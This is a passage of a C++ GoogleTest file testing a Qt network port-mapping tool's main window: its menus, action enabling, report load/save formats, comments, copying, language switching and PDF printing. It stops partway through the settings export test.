// The main window's commands over a result loaded from an XML fixture: the actions with their
// enabling rules and menus, loading and saving the five report formats, comments, copying,
// language and the topology command without lines.

#include "MainWindowFixture.h"

#include "Arborix.Platform.Qt.h"
#include "Common.Config.h"
#include "GUI.About.h"
#include "GUI.AppStart.h"
#include "GUI.DataMod.h"
#include "GUI.ExtApps.h"
#include "GUI.HWDB.h"
#include "GUI.ShortCuts.h"
#include "GUI.TopologyView.h"
#include "GUI.TreeFit.h"
#include "Common.Lang.h"

#include <QAction>
#include <QApplication>
#include <QClipboard>
#include <QComboBox>
#include <QFileDialog>
#include <QScreen>
#include <QTest>
#include <QLineEdit>
#include <QListWidget>
#include <QMenu>
#include <QMenuBar>
#include <QToolBar>

#include <gtest/gtest.h>

#include <QPainter>
#include <QPrinter>
#include <QStyleOptionViewItem>

#include <algorithm>
#include <cstdlib>
#include <sys/stat.h>
#include <filesystem>
#include <optional>

using namespace Common::Reporting;
using GuiTestSupport::TShownBox;

namespace {

std::string fixture(const std::string& name) {
    return TestSupport::SourceDir() + "/tests/gui/data/commands/" + name;
}

TGUID switchGuid() {
    return Guid::StringToGuid("{6F1C2A3B-4D5E-4F60-8172-93A4B5C6D7E8}");
}

std::vector<std::string> texts(const QList<QAction*>& actions) {
    std::vector<std::string> result;
    for (QAction* action : actions)
        result.push_back(action->isSeparator() ? "-" : action->text().toStdString());
    return result;
}

QMenu* topMenu(TfmMain& window, const std::string& caption) {
    for (QAction* top : window.menuBar()->actions())
        if (top->text().toStdString() == caption)
            return top->menu();
    return nullptr;
}


// Scripts first on PATH while the object lives; each run of one leaves its name and arguments,
// separated by NUL, in a file of its own.
class TRecorders {
public:
    explicit TRecorders(const std::vector<std::string>& programs)
        : m_oldPath(std::getenv("PATH") ? std::getenv("PATH") : "") {
        for (const std::string& program : programs) {
            const std::string path = m_dir.File(program);
            TestSupport::WriteFile(path, "#!/bin/sh\n"
                                         "f=$(mktemp '" + m_dir.Path() + "/run.XXXXXX')\n"
                                         "printf '%s\\0' \"$(basename \"$0\")\" \"$@\" > \"$f.tmp\"\n"
                                         "mv \"$f.tmp\" \"$f.log\"\n");
            ::chmod(path.c_str(), 0755);
        }
        ::setenv("PATH", (m_dir.Path() + ":" + m_oldPath).c_str(), 1);
    }
    ~TRecorders() { ::setenv("PATH", m_oldPath.c_str(), 1); }

    // The argument vectors of Count runs, sorted; fewer when they did not come in time.
    std::vector<std::vector<std::string>> Wait(size_t count) {
        std::vector<std::vector<std::string>> runs;
        GuiTestSupport::ProcessEventsUntil([&] { return logs().size() >= count; });
        for (const std::string& log : logs()) {
            const std::string text = TestSupport::ReadFile(log);
            std::vector<std::string> args;
            size_t start = 0;
            for (size_t end; (end = text.find('\0', start)) != std::string::npos; start = end + 1)
                args.push_back(text.substr(start, end - start));
            runs.push_back(args);
        }
        std::sort(runs.begin(), runs.end());
        return runs;
    }

private:
    std::vector<std::string> logs() const {
        std::vector<std::string> found;
        for (const auto& entry : std::filesystem::directory_iterator(m_dir.Path()))
            if (entry.path().extension() == ".log")
                found.push_back(entry.path().string());
        return found;
    }

    TestSupport::TTempDir m_dir;
    std::string m_oldPath;
};

class MainCommandsGui : public TMainWindowFixture {
protected:
    // A window with the switch "core" in the device box and the fixture report loaded:
    // ports 2 (one device), 10 (two devices, one without address), 12 and 14 (one device).
    TfmMain& CreateWithReport() { return LoadReport(Create()); }
    TfmMain& LoadReport(TfmMain& window) {
        auto device = std::make_unique<TDeviceItem>();
        device->Guid = switchGuid();
        device->Name = "core";
        device->Switch.HostName = "core.example";
        device->Switch.Community = "public";
        Common::MainData::MainData().Devices.Add(std::move(device));
        window.RefreshDeviceCombo();
        window.acLoadFile(fixture("report.xml"));
        return window;
    }

    TArborixStringTree& Tree() { return Window->stMainView->Tree(); }

    PArborixNode Root(int32_t port) {
        for (PArborixNode node = Tree().GetFirst(); node; node = node->NextSibling)
            if (Tree().CellText(node, rcPortId) == std::to_string(port))
                return node;
        return nullptr;
    }

    // The device row of a port with several devices.
    PArborixNode Child(int32_t port, uint32_t index) {
        PArborixNode root = Root(port);
        Tree().SetExpanded(root, true);
        PArborixNode child = Tree().GetFirstChild(root);
        for (uint32_t i = 0; child && i < index; ++i)
            child = child->NextSibling;
        return child;
    }

    size_t visibleRows() {
        size_t count = 0;
        for (PArborixNode node = Tree().GetFirst(); node; node = Tree().GetNext(node))
            count += Tree().IsFiltered(node) ? 0 : 1;
        return count;
    }

    void Select(const std::vector<PArborixNode>& nodes) {
        Tree().ClearSelection();
        for (PArborixNode node : nodes)
            Tree().SetSelected(node, true);
        Window->UpdateActions();
    }
};

TEST_F(MainCommandsGui, ActionsCarryTheirCaptionsShortcutsAndHints) {
    TfmMain& window = Create();
    const struct {
        QAction* action;
        const char* caption;
        const char* shortcut;
        const char* hint;
    } cases[] = {
        {window.acLoad, "Load...", "Ctrl+O", "Load from a file"},
        {window.acSave, "Save...", "Ctrl+S", "Save to a file"},
        {window.acPrint, "Print", "Ctrl+P", "Print"},
        {window.acSettings, "Settings", "", "Settings"},
        {window.acExportSettings, "Export Settings...", "", "Export settings to a file"},
        {window.acImportSettings, "Import Settings...", "", "Import settings from a file"},
        {window.acHWDB, "MAC Address Database", "", ""},
        {window.acHWHistory, "MAC Address History", "", ""},
        {window.acDarkMode, "Dark Mode", "", ""},
        {window.acChooseColumns, "Choose Columns...", "", ""},
        {window.acManageDevices, "Manage Devices", "", "Manage devices"},
        {window.acIgnoredPorts, "Ignored Ports...", "", "Manage ignored port lists"},
        {window.acScanRanges, "Scan Ranges...", "", "Manage scan range lists"},
        {window.acGetInfo, "Info", "", "Get device information"},
        {window.acSwitchInfo, "Get Switch Info", "", ""},
        {window.acAddComment, "Add/Edit Comment", "F2", "Add or edit comment"},
        {window.acManual, "User Manual", "F1", ""},
        {window.acWebSite, "Website", "", "Open our website"},
        {window.acCheckUpdates, "Check for Updates", "", "Check for software updates"},
        {window.acAutoCheckUpdates, "Automatically Check for Updates", "",
         "Automatically check for updates on startup"},
        {window.acAbout, "About", "", "About this software"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.caption);
        ASSERT_NE(c.action, nullptr);
        EXPECT_EQ(c.action->text().toStdString(), c.caption);
        EXPECT_EQ(c.action->shortcut().toString().toStdString(), c.shortcut);
        if (*c.hint) {
            EXPECT_EQ(c.action->toolTip().toStdString(), c.hint);
        }
    }
    EXPECT_TRUE(window.acDarkMode->isCheckable());
    EXPECT_TRUE(window.acAutoCheckUpdates->isCheckable());
}

TEST_F(MainCommandsGui, MenusAndToolbarHoldTheCommandsInOrder) {
    TfmMain& window = Create();
    std::vector<std::string> tops;
    for (QAction* top : window.menuBar()->actions())
        tops.push_back(top->text().toStdString());
    EXPECT_EQ(tops, (std::vector<std::string>{"File", "View", "Actions", "Help"}));
    EXPECT_EQ(texts(topMenu(window, "File")->actions()),
              (std::vector<std::string>{"Settings", "Export Settings...", "Import Settings...",
                                        "MAC Address Database", "-", "Print", "-", "Clear",
                                        "Save...", "Load..."}));
    EXPECT_EQ(texts(topMenu(window, "View")->actions()),
              (std::vector<std::string>{"Dark Mode", "Row Spacing", "Columns", "Tree", "-",
                                        "Find...", "Filter...", "Recent Filters",
                                        "Manage Filters...", "-", "All Ports", "Up Ports",
                                        "Down Ports", "-", "Topology Map"}));
    EXPECT_EQ(texts(topMenu(window, "Actions")->actions()),
              (std::vector<std::string>{"Quick Connect", "Manage Devices", "-",
                                        "Ignored Ports...", "Scan Ranges..."}));
    EXPECT_EQ(texts(topMenu(window, "Help")->actions()),
              (std::vector<std::string>{"User Manual", "Website", "-", "Check for Updates",
                                        "Automatically Check for Updates", "-", "About",
                                        "Language"}));
    EXPECT_EQ(texts(window.pmListView->actions()),
              (std::vector<std::string>{"Get Switch Info", "Open Connected Device",
                                        "Open Switch", "Copy", "-", "Add/Edit Comment",
                                        "MAC Address History"}));
    EXPECT_EQ(texts(window.pmColumns->actions()), (std::vector<std::string>{"Choose Columns..."}));
    EXPECT_EQ(texts(window.tbMain->actions()),
              (std::vector<std::string>{"Load...", "Save...", "Quick Connect", "-", "Print",
                                        "Expand", "Collapse", "Find...", "Filter...", "Settings",
                                        "-", "All Ports", "Up Ports", "Down Ports", "-",
                                        "Topology Map"}));
}

TEST_F(MainCommandsGui, StartingAndEndingARunRefreshTheEnabling) {
    TfmMain& window = CreateWithReport();
    const std::vector<QAction*> idleOnly = {window.acLoad, window.acSave, window.acSettings,
                                            window.acManageDevices, window.acTopologyMap};
    window.BeginRun();
    for (QAction* action : idleOnly)
        EXPECT_FALSE(action->isEnabled()) << action->text().toStdString();
    window.EndRun();
    for (QAction* action : idleOnly)
        EXPECT_TRUE(action->isEnabled()) << action->text().toStdString();
}

TEST_F(MainCommandsGui, EnablingFollowsTheRunSelectionAndDevice) {
    TfmMain& window = CreateWithReport();
    Select({});
    EXPECT_TRUE(window.acPrint->isEnabled());
    EXPECT_FALSE(window.acAddComment->isEnabled()) << "no row selected";
    EXPECT_FALSE(window.acHWHistory->isEnabled());
    EXPECT_FALSE(window.acSwitchInfo->isEnabled());
    EXPECT_TRUE(window.acGetInfo->isEnabled()) << "core is chosen";

    Select({Root(2)});
    EXPECT_TRUE(window.acAddComment->isEnabled());
    EXPECT_TRUE(window.acHWHistory->isEnabled()) << "one device with a MAC";
    EXPECT_TRUE(window.acSwitchInfo->isEnabled()) << "the line's switch is in the list";
    Select({Root(10)});
    EXPECT_FALSE(window.acHWHistory->isEnabled()) << "a port with two devices gives none";
    Select({Root(2), Root(12)});
    EXPECT_FALSE(window.acHWHistory->isEnabled()) << "two devices";
    EXPECT_FALSE(window.acSwitchInfo->isEnabled()) << "two rows";


    window.RunState = rsRunning;
    window.UpdateActions();
    for (QAction* action : {window.acLoad, window.acSave, window.acSettings, window.acAddComment,
                            window.acManageDevices, window.acIgnoredPorts, window.acScanRanges,
                            window.acHWHistory}) {
        SCOPED_TRACE(action->text().toStdString());
        EXPECT_FALSE(action->isEnabled()) << "during a run";
    }
    for (QAction* action : {window.acExportSettings, window.acImportSettings, window.acHWDB,
                            window.acAbout, window.acChooseColumns}) {
        SCOPED_TRACE(action->text().toStdString());
        EXPECT_TRUE(action->isEnabled()) << "always";
    }
    window.RunState = rsIdle;

    window.acQuickConnect->trigger();
    window.UpdateActions();
    EXPECT_FALSE(window.acManageDevices->isEnabled()) << "with the quick-connect pane shown";
    EXPECT_FALSE(window.acGetInfo->isEnabled()) << "quick connect is not usable yet";
}

// ---- Load and save ------------------------------------------------------------------------

TEST_F(MainCommandsGui, LoadSetsTheTitleAndFillsTheTree) {
    TfmMain& window = CreateWithReport();
    EXPECT_EQ(window.windowTitle().toStdString(), "Larkmoor Velmora [report.xml]");
    EXPECT_EQ(Tree().RootNodeCount(), 4u);
    EXPECT_EQ(Tree().CellText(Root(2), rcHostname), "printer-2");
}

TEST_F(MainCommandsGui, AForeignFileLeavesTheViewCleared) {
    TfmMain& window = CreateWithReport();
    try {
        window.acLoadFile(fixture("foreign.xml"));
        FAIL() << "loaded a foreign file";
    } catch (const EReportError& e) {
        EXPECT_STREQ(e.what(), "Unrecognised file header: Configuration");
    }
    EXPECT_EQ(Tree().RootNodeCount(), 0u);
    EXPECT_EQ(window.Results->Count(), 0u);
    EXPECT_EQ(window.windowTitle().toStdString(), "Larkmoor Velmora");
    window.UpdateActions();
    EXPECT_FALSE(window.acTopologyMap->isEnabled());
}

TEST_F(MainCommandsGui, TheLoadDialogOpensExistingXmlReports) {
    TfmMain& window = Create();
    QStringList filters;
    bool existing = false;
    window.OnRunDialog = [&](QDialog& dialog) {
        auto& files = dynamic_cast<QFileDialog&>(dialog);
        filters = files.nameFilters();
        existing = files.fileMode() == QFileDialog::ExistingFile;
        EXPECT_EQ(files.windowTitle().toStdString(), "Load");
        files.selectFile(QString::fromStdString(fixture("report.xml")));
        return int(QDialog::Accepted);
    };
    window.acLoad->trigger();
    EXPECT_EQ(filters, QStringList{"XML files (*.xml)"});
    EXPECT_TRUE(existing);
    EXPECT_EQ(window.Results->Count(), 4u);
}

TEST_F(MainCommandsGui, TheWindowOpensCentredOnItsScreensWorkArea) {
    {
        // A stored size other than the design size: the window centres at that size.
        std::filesystem::create_directories(Folder());
        TXMLIniFile ini(SettingsPath());
        ini.WriteInteger("Window", "Width", 700);
        ini.WriteInteger("Window", "Height", 500);
        ini.UpdateFile();
    }
    TfmMain& window = Create();
    EXPECT_EQ(window.height(), 500);
    const QRect area = window.screen()->availableGeometry();
    const QPoint expected(std::max(area.left(), area.center().x() - window.width() / 2),
                          std::max(area.top(), area.center().y() - window.height() / 2));
    EXPECT_LE((window.pos() - expected).manhattanLength(), 2)
        << window.pos().x() << "," << window.pos().y() << " in " << area.width() << "x"
        << area.height();
}

TEST_F(MainCommandsGui, TheToolBarWidensTheWindowOnlyUpToTheWorkArea) {
    TfmMain& window = Create();
    const int32_t area = window.screen()->availableGeometry().width();
    const int32_t wanted = window.tbMain->sizeHint().width();
    const int32_t frame = window.frameGeometry().width() - window.width();
    // The offscreen screen is narrower than the tool bar, as a 1280-pixel one is in Russian.
    EXPECT_GT(wanted, area);
    EXPECT_EQ(window.minimumWidth(), std::min(wanted, area - frame)) << wanted << " in " << area;
}

TEST_F(MainCommandsGui, TheFramedWindowIsCentredNotItsClientArea) {
    TfmMain& window = Create();
    const QRect frame = window.frameGeometry();
    const QRect client = window.geometry();
    ASSERT_GT(frame.height(), client.height()) << "the window has a frame";
    const QRect area = window.screen()->availableGeometry();
    ASSERT_LT(frame.height(), area.height());
    const int32_t above = frame.top() - area.top();
    const int32_t below = area.bottom() - frame.bottom();
    EXPECT_LE(std::abs(above - below), 1) << above << " above, " << below << " below";
    if (frame.width() < area.width()) {
        const int32_t left = frame.left() - area.left();
        const int32_t right = area.right() - frame.right();
        EXPECT_LE(std::abs(left - right), 1) << left << " left, " << right << " right";
    } else {
        EXPECT_EQ(frame.left(), area.left()) << "wider than the work area";
    }
}

TEST_F(MainCommandsGui, SaveWritesTheChosenFormat) {
    TfmMain& window = CreateWithReport();
    const std::string folder = m_dir.Path();
    const struct {
        int32_t index;
        const char* name;
        bool titled;
    } cases[] = {{1, "out.xml", true}, {2, "out.json", false}, {3, "out.csv", false},
                 {4, "out.htm", false}, {5, "out.txt", false}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        window.SetWindowTitle("report.xml");
        const std::string file = folder + "/" + c.name;
        window.acSaveFile(file, c.index);
        const std::string written = TestSupport::ReadFile(file);
        // The same writer into a second file gives the same bytes.
        const std::string again = folder + "/again-" + c.name;
        switch (c.index) {
        case 1: window.Results->SaveToXML(again); break;
        case 2: window.Results->SaveToJSON(again); break;
        case 3: window.Results->SaveToCSV(again); break;
        case 4: window.Results->SaveToHTML(again); break;
        case 5: window.Results->SaveToText(again); break;
        }
        EXPECT_EQ(written, TestSupport::ReadFile(again));
        EXPECT_EQ(window.windowTitle().toStdString(),
                  c.titled ? std::string("Larkmoor Velmora [") + c.name + "]"
                           : "Larkmoor Velmora [report.xml]");
    }
    // What the run description gives the report: the switch host.
    EXPECT_NE(TestSupport::ReadFile(folder + "/out.txt").find("core.example"), std::string::npos);
    EXPECT_THROW(
        {
            try {
                window.acSaveFile(folder + "/out.bin", 6);
            } catch (const ERangeError& e) {
                EXPECT_STREQ(e.what(), "Unexpected export format index 6");
                throw;
            }
        },
        ERangeError);
    EXPECT_FALSE(std::filesystem::exists(folder + "/out.bin"));
}

TEST_F(MainCommandsGui, TheSaveDialogOffersFiveFormatsAndPicksByFilter) {
    TfmMain& window = CreateWithReport();
    const std::string file = m_dir.File("chosen.csv");
    QStringList filters;
    QString suffix;
    bool confirms = false;
    window.OnRunDialog = [&](QDialog& dialog) {
        auto& files = dynamic_cast<QFileDialog&>(dialog);
        filters = files.nameFilters();
        suffix = files.defaultSuffix();
        confirms = !files.testOption(QFileDialog::DontConfirmOverwrite);
        files.selectNameFilter("CSV files (*.csv)");
        files.selectFile(QString::fromStdString(file));
        return int(QDialog::Accepted);
    };
    window.acSave->trigger();
    EXPECT_EQ(filters, (QStringList{"XML files (*.xml)", "JSON files (*.json)", "CSV files (*.csv)",
                                    "HTML files (*.htm)", "TXT files (*.txt)"}));
    EXPECT_EQ(suffix, "xml");
    EXPECT_TRUE(confirms);
    window.Results->SaveToCSV(m_dir.File("expected.csv"));
    EXPECT_EQ(TestSupport::ReadFile(file), TestSupport::ReadFile(m_dir.File("expected.csv")));
    EXPECT_EQ(window.windowTitle().toStdString(), "Larkmoor Velmora [report.xml]");
}

TEST_F(MainCommandsGui, ATypedReportExtensionDecidesTheTypeAndOtherNamesFollowTheFilter) {
    TfmMain& window = CreateWithReport();
    const struct {
        const char* name;
        const char* filter;
        int32_t written; // 1 XML, 2 JSON, 3 CSV, 4 HTML, 5 TXT
    } cases[] = {
        {"report.csv", "XML files (*.xml)", 3},   {"report.csv", "TXT files (*.txt)", 3},
        {"report.xml", "JSON files (*.json)", 1}, {"REPORT.JSON", "CSV files (*.csv)", 2},
        {"page.html", "TXT files (*.txt)", 4},    {"page.htm", "XML files (*.xml)", 4},
        {"notes.TXT", "HTML files (*.htm)", 5},   {"ports.list", "CSV files (*.csv)", 3},
        {"ports.list", "JSON files (*.json)", 2},
    };
    int32_t count = 0;
    for (const auto& c : cases) {
        SCOPED_TRACE(std::string(c.name) + " with " + c.filter);
        const std::string file = m_dir.File(std::to_string(++count) + "-" + c.name);
        window.OnRunDialog = [&](QDialog& dialog) {
            auto& files = dynamic_cast<QFileDialog&>(dialog);
            files.selectNameFilter(c.filter);
            files.selectFile(QString::fromStdString(file));
            return int(QDialog::Accepted);
        };
        window.acSave->trigger();
        const std::string expected = m_dir.File("expected");
        switch (c.written) {
        case 1: window.Results->SaveToXML(expected); break;
        case 2: window.Results->SaveToJSON(expected); break;
        case 3: window.Results->SaveToCSV(expected); break;
        case 4: window.Results->SaveToHTML(expected); break;
        case 5: window.Results->SaveToText(expected); break;
        }
        EXPECT_EQ(TestSupport::ReadFile(file), TestSupport::ReadFile(expected));
    }
}

// ---- Comments -----------------------------------------------------------------------------

TEST_F(MainCommandsGui, CommentTargetsFollowTheSelection) {
    TfmMain& window = CreateWithReport();
    const struct {
        const char* name;
        std::vector<std::pair<int32_t, int32_t>> rows; // port, child index or -1 for the port
        std::vector<std::string> captions;
    } cases[] = {
        {"one port with one device", {{2, -1}}, {"Gi1/0/2", "00-11-22-33-44-02", "192.0.2.2"}},
        {"two ports", {{2, -1}, {12, -1}},
         {"Gi1/0/2 ● Gi1/0/12", "00-11-22-33-44-02 ● 00-11-22-33-44-0C", "192.0.2.2 ● 192.0.2.12"}},
        // The port with two devices gives no device: the MAC and IP lists fall short.
        {"a port of two devices and a device row", {{10, -1}, {12, -1}}, {"Gi1/0/10 ● Gi1/0/12"}},
        {"a device without address", {{10, 1}}, {"00-11-22-33-44-0B"}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        std::vector<PArborixNode> nodes;
        for (const auto& [port, child] : c.rows)
            nodes.push_back(child < 0 ? Root(port) : Child(port, uint32_t(child)));
        Select(nodes);
        std::vector<std::string> captions;
        window.OnRunDialog = [&](QDialog& dialog) {
            auto& comment = dynamic_cast<TfmAddComment&>(dialog);
            for (int i = 0; i < comment.cmbAddCommentFor->count(); ++i)
                captions.push_back(comment.cmbAddCommentFor->itemText(i).toStdString());
            return int(QDialog::Rejected);
        };
        window.acAddComment->trigger();
        EXPECT_EQ(captions, c.captions);
    }
}

TEST_F(MainCommandsGui, ACommentIsStoredUnderEachKeyOfTheTarget) {
    TfmMain& window = CreateWithReport();
    Comments().Lines = {"2@CORE.EXAMPLE=old uplink"};
    const struct {
        int32_t choice;
        std::vector<std::string> lines;
    } cases[] = {
        {0, {"2@core.example=printer", "12@core.example=printer"}},
        {1, {"2@CORE.EXAMPLE=old uplink", "001122334402=printer", "00112233440C=printer"}},
        {2, {"2@CORE.EXAMPLE=old uplink", "192.0.2.2=printer", "192.0.2.12=printer"}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.choice);
        Comments().Lines = {"2@CORE.EXAMPLE=old uplink"};
        Select({Root(2), Root(12)});
        window.OnRunDialog = [&](QDialog& dialog) {
            auto& comment = dynamic_cast<TfmAddComment&>(dialog);
            comment.cmbAddCommentFor->setCurrentIndex(c.choice);
            comment.edCommentBody->setText("printer");
            return int(QDialog::Accepted);
        };
        window.acAddComment->trigger();
        EXPECT_EQ(Comments().Lines, c.lines);
    }
}

TEST_F(MainCommandsGui, OnePortShowsItsCommentAndAnEmptyOneIsStored) {
    TfmMain& window = CreateWithReport();
    Comments().Lines = {"2@core.example=uplink"};
    Select({Root(2)});
    std::string shown;
    window.OnRunDialog = [&](QDialog& dialog) {
        auto& comment = dynamic_cast<TfmAddComment&>(dialog);
        comment.show(); // preloads the chosen target's comment
        shown = comment.CommentText();
        comment.edCommentBody->clear();
        return int(QDialog::Accepted);
    };
    window.acAddComment->trigger();
    EXPECT_EQ(shown, "uplink");
    EXPECT_EQ(Comments().Lines, (std::vector<std::string>{"2@core.example="}));
    EXPECT_EQ(Tree().CellText(Root(2), rcPortName), "Gi1/0/2");
}

// ---- Copy ---------------------------------------------------------------------------------

TEST_F(MainCommandsGui, CopyingAColumnGivesOneLinePerRowOrOneJoinedLine) {
    TfmMain& window = CreateWithReport();
    Select({Root(2), Root(12), Root(14)});
    QAction* hostname = nullptr;
    for (QAction* item : window.mmiCopy->actions())
        if (item->text() == "Hostname")
            hostname = item;
    ASSERT_NE(hostname, nullptr);
    EXPECT_EQ(window.mmiCopy->actions().first()->text().toStdString(), "Copy Line");

    bool shift = false;
    window.OnShiftHeld = [&] { return shift; };
    hostname->trigger();
    EXPECT_EQ(QApplication::clipboard()->text().toStdString(), "printer-2\nphone-12\nlaptop-14\n");
    shift = true;
    hostname->trigger();
    EXPECT_EQ(QApplication::clipboard()->text().toStdString(), "printer-2,phone-12,laptop-14");
}

TEST_F(MainCommandsGui, CopyLineHoldsEveryColumnInDisplayOrder) {
    TfmMain& window = CreateWithReport();
    ASSERT_FALSE(window.IsColumnVisible(rcPortAlias)) << "hidden by default";
    Select({Root(12)});
    window.mmiCopy->actions().first()->trigger();
    const std::string copied = QApplication::clipboard()->text().toStdString();
    std::string expected;
    for (TColumnIndex column : Tree().Header().Columns().DisplayOrder())
        expected += Tree().CellText(Root(12), column) + "\t";
    expected += "\n";
    EXPECT_EQ(copied, expected);
    size_t tabs = 0;
    for (char c : copied)
        tabs += c == '\t';
    EXPECT_EQ(tabs, size_t(kColumnCount));
}

// ---- Language and topology ----------------------------------------------------------------

TEST_F(MainCommandsGui, OnlyADifferentLanguageAsksForARestart) {
    TfmMain& window = Create();
    std::vector<std::string> asked;
    auto saved = GUI::AppStart::AskRestartQuestion;
    GUI::AppStart::AskRestartQuestion = [&](const std::string& text) {
        asked.push_back(text);
        return false;
    };
    const std::string current = window.LanguageName;
    auto checkedItems = [&] {
        std::vector<std::string> checked;
        for (QAction* item : window.mmiLanguage->actions())
            if (item->isChecked())
                checked.push_back(item->text().toStdString());
        return checked;
    };
    EXPECT_EQ(checkedItems(), std::vector<std::string>{current});
    window.SelectLanguage(current);
    QApplication::processEvents();
    EXPECT_TRUE(asked.empty());

    std::string other;
    for (const std::string& name : Common::Lang::Language().GetLanguageNames())
        if (name != current && other.empty())
            other = name;
    ASSERT_FALSE(other.empty());
    window.SelectLanguage(other);
    QApplication::processEvents();
    EXPECT_EQ(asked.size(), 1u);
    EXPECT_EQ(window.LanguageName, other);
    EXPECT_EQ(checkedItems(), std::vector<std::string>{other});
    EXPECT_EQ(TXMLIniFile(GUI::Common::GeneralSettingsFileName()).ReadString("General", "Language", ""),
              other);
    GUI::AppStart::AskRestartQuestion = saved;
}

TEST_F(MainCommandsGui, NoLinesGiveNoTopology) {
    TfmMain& window = Create();
    GuiTestSupport::TBoxRecorder boxes;
    window.acTopologyMapExecute();
    ASSERT_EQ(boxes.Boxes.size(), 1u);
    EXPECT_EQ(boxes.Boxes[0].Html, "No topology data available");
    EXPECT_FALSE(window.TopologyWindow);
}

// ---- Printing -----------------------------------------------------------------------------

// The text of a PDF as pdftotext lays it out, or nullopt without poppler-utils.
std::optional<std::string> pdfText(const std::string& pdf, const std::string& options) {
    if (std::system("command -v pdftotext > /dev/null 2>&1") != 0)
        return std::nullopt;
    const std::string out = pdf + ".txt";
    const std::string command = "pdftotext " + options + " '" + pdf + "' '" + out + "'";
    if (std::system(command.c_str()) != 0)
        return std::nullopt;
    return TestSupport::ReadFile(out);
}

#define REQUIRE_PDFTOTEXT(text)                                                                    \
    if (!(text)) {                                                                                 \
        if (std::getenv("CI") && std::string(std::getenv("CI")) == "true")                         \
            FAIL() << "pdftotext (poppler-utils) is missing";                                     \
        GTEST_SKIP() << "pdftotext (poppler-utils) is not installed";                              \
    }

std::vector<std::string> splitLines(const std::string& text) {
    std::vector<std::string> lines;
    size_t start = 0;
    while (start <= text.size()) {
        size_t end = text.find('\n', start);
        if (end == std::string::npos)
            end = text.size();
        std::string line = text.substr(start, end - start);
        while (!line.empty() && (line.back() == ' ' || line.back() == '\r'))
            line.pop_back();
        lines.push_back(line);
        start = end + 1;
    }
    // The form feed pdftotext ends each page with.
    while (!lines.empty() && (lines.back().empty() || lines.back() == "\f"))
        lines.pop_back();
    return lines;
}

void pdfPrinter(QPrinter& printer, const std::string& file) {
    printer.setOutputFormat(QPrinter::PdfFormat);
    printer.setOutputFileName(QString::fromStdString(file));
}

// The words of a PDF with their boxes in points, from pdftotext -bbox.
struct TPdfWord {
    std::string Text;
    double XMin, YMin, XMax, YMax;
};

std::vector<TPdfWord> pdfWords(const std::string& html) {
    std::vector<TPdfWord> words;
    size_t at = 0;
    while ((at = html.find("<word ", at)) != std::string::npos) {
        TPdfWord word{};
        const size_t end = html.find("</word>", at);
        const std::string tag = html.substr(at, end - at);
        auto number = [&](const std::string& name) {
            const size_t p = tag.find(name + "=\"");
            return std::stod(tag.substr(p + name.size() + 2));
        };
        word.XMin = number("xMin");
        word.YMin = number("yMin");
        word.XMax = number("xMax");
        word.YMax = number("yMax");
        word.Text = tag.substr(tag.find('>') + 1);
        words.push_back(word);
        at = end;
    }
    return words;
}

TEST_F(MainCommandsGui, WithoutPrintersPrintWritesAPdfAndThePrintersAreAskedOnce) {
    int32_t asked = 0;
    TfmMain& window = Create(false);
    window.OnCountPrinters = [&asked] {
        ++asked;
        return 0;
    };
    window.show();
    LoadReport(window);
    for (int i = 0; i < 5; ++i)
        window.UpdateActions();
    GuiTestSupport::ProcessEventsUntil([] { return false; }, std::chrono::milliseconds(1100));
    EXPECT_EQ(asked, 1);
    EXPECT_EQ(window.PrinterCount, 1);
    ASSERT_TRUE(window.acPrint->isEnabled()) << "Qt's PDF output counts";
    const std::string pdf = m_dir.File("no-printer.pdf");
    window.OnRunPrintDialog = [&](QPrinter& printer) {
        pdfPrinter(printer, pdf);
        return int(QDialog::Accepted);
    };
    window.acPrint->trigger();
    EXPECT_EQ(asked, 2) << "again after the dialog";
    const auto printed = pdfText(pdf, "");
    REQUIRE_PDFTOTEXT(printed);
    for (const char* text : {"Gi1/0/2", "00-11-22-33-44-02", "192.0.2.2"})
        EXPECT_NE(printed->find(text), std::string::npos) << text;
}

TEST_F(MainCommandsGui, PrintingGivesTheTextReportWithoutItsTitleLine) {
    TfmMain& window = CreateWithReport();
    const std::string pdf = m_dir.File("print.pdf");
    QString title;
    window.OnRunPrintDialog = [&](QPrinter& printer) {
        EXPECT_EQ(printer.pageLayout().orientation(), QPageLayout::Landscape);
        title = printer.docName();
        pdfPrinter(printer, pdf);
        return int(QDialog::Accepted);
    };
    window.acPrint->setEnabled(true);
    window.acPrint->trigger();
    EXPECT_EQ(title, "Velmora");
    const auto boxes = pdfText(pdf, "-bbox");
    REQUIRE_PDFTOTEXT(boxes);
    // The layout at the type's pitch, taken from the rule under the header.
    double pitch = 0;
    for (const TPdfWord& word : pdfWords(*boxes))
        if (pitch == 0 && word.Text.find_first_not_of('=') == std::string::npos)
            pitch = (word.XMax - word.XMin) / double(word.Text.size());
    ASSERT_GT(pitch, 0);
    const auto printed = pdfText(pdf, "-layout -fixed " + std::to_string(pitch));
    ASSERT_TRUE(printed);
    window.Results->SaveToText(m_dir.File("report.txt"));
    std::vector<std::string> report = splitLines(TestSupport::ReadFile(m_dir.File("report.txt")));
    report.erase(report.begin());
    // Columns count from the page's edge there; the margin is the common indent.
    std::vector<std::string> lines = splitLines(*printed);
    size_t indent = std::string::npos;
    for (const std::string& line : lines)
        if (!line.empty())
            indent = std::min(indent, line.find_first_not_of(' '));
    for (std::string& line : lines)
        line.erase(0, std::min(indent, line.size()));
    EXPECT_EQ(lines, report);
}


// ---- Settings export and import -----------------------------------------------------------

TEST_F(MainCommandsGui, ExportedSettingsImportBack) {
    TfmMain& window = CreateWithReport();
    Comments().Lines = {"2@core.example=uplink"};
    MacAddressFormat = 3;
    window.ScanAttempt = 4;
    const std::string file = m_dir.File("exported.xml");
    TestSupport::WriteFile(file, "left over from before");
    window.acExportSettingsFile(file);

    Comments().Lines.clear();
    MacAddressFormat = 0;
    window.ScanAttempt = 1;
    Common::MainData::MainData().Devices.Clear();
    window.acImportSettingsFile(file);
    EXPECT_EQ(Comments().Lines, (std::vector<std::string>{"2@core.example=uplink"}));
    EXPECT_EQ(MacAddressFormat, 3);
    EXPECT_EQ(window.ScanAttempt, 4);
    ASSERT_EQ(Common::MainData::MainData().Devices.Count(), 1u);
    EXPECT_EQ(Common::MainData::MainData().Devices[0].Switch.Community, "public");
    // ...and the settings file holds them now.
    TXMLIniFile saved(SettingsPath());
    EXPECT_EQ(saved.ReadInteger("Window", "HWAddrSep", 0), 3);
